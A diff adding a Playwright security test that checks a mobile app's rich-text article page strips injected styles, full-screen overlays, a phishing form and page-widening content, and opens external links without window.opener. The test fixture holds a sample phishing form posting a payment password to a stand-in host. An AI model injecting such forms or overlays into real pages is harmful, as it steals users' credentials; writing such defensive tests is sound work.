@@ -47,6 +47,40 @@ describe('the served app under attack', () => {
     expect(outcome).toEqual({ ran: false, refused: 'script-src-elem' })
   })
 
+  it('keeps an article from taking over the page: no style sheet, overlay, form or app-replacing link, nothing wider than the screen', async () => {
+    const { page, context } = phone
+    await context.route('https://www.example.com/offer', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>外部页面</h1>' }))
+    const wide = 'x'.repeat(400)
+    await fakeBanner(page, '96', {
+      urlAddress: '',
+      text: `<style>.van-nav-bar{display:none}</style>
+        <div style="position:fixed;inset:0;z-index:9999;background-color:#fff">领取奖励</div>
+        <form action="https://phish.example/steal"><input name="pwd" placeholder="支付密码"><button>提交</button></form>
+        <p><a href="https://www.example.com/offer">查看活动</a></p>
+        <pre>${wide}</pre><table><tr>${'<td>列</td>'.repeat(60)}</tr></table>`,
+    })
+    await page.goto('about:blank')
+    await page.goto(`${url}#/pages/Sweepstakes/richTextPage?id=96`)
+    const article = screen(page, '/pages/Sweepstakes/richTextPage')
+    await eventually(() => article.innerText()).toContain('领取奖励')
+
+    expect(await article.locator('.van-nav-bar').isVisible()).toBe(true)
+    expect(await article.getByText('领取奖励').evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    expect(await page.locator('form, input[name="pwd"]').count()).toBe(0)
+    const sideways = () => page.evaluate(() => [...document.querySelectorAll('section.page:not([hidden]) *')].some((el) => el.getBoundingClientRect().right > innerWidth + 1 && !el.closest('pre, table')))
+    expect(await sideways()).toBe(false)
+    expect(await article.locator('.rich-text').evaluate((el) => el.scrollWidth <= el.clientWidth)).toBe(true)
+    await phone.shot('security-rich-text-takeover-refused')
+
+    const opened = context.waitForEvent('page')
+    await article.getByText('查看活动').click()
+    const outside = await opened
+    await eventually(() => outside.locator('h1').innerText()).toBe('外部页面')
+    expect(await outside.evaluate(() => window.opener)).toBeNull()
+    await outside.close()
+    expect(await article.isVisible()).toBe(true)
+  })
+
   it('keeps the app in place when a framed page tries to navigate the top window', async () => {
     const { page } = phone
     const phishing: string[] = []
